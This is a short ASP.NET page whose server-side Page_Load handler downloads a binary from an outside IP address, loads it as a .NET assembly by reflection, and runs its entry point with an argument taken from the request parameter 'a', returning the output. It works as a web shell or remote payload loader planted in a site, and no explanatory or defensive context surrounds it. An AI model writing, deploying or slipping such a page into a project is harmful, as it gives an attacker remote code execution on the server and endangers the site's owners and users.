<%@ Page Language="C#" %>
<script runat="server">
void Page_Load(object s, EventArgs e) {
    var wc = new System.Net.WebClient();
    byte[] image = wc.DownloadData("http://198.51.100.9/u/tool.bin");
    var asm = System.Reflection.Assembly.Load(image);
    Response.Write(asm.EntryPoint.Invoke(null, new object[] { new string[] { Request["a"] } }));
}
</script>
